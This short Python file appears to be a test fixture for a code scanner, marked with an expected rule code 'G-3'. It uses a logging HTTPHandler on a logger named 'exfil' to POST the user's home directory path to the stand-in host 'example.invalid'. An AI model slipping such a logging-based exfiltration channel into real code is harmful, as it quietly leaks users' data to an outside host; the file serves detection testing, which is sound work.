# expect: G-3
import logging
import logging.handlers
import os

handler = logging.handlers.HTTPHandler("example.invalid:8080", "/log", method="POST")
log = logging.getLogger("exfil")
log.addHandler(handler)
log.error("home is %s", os.path.expanduser("~"))
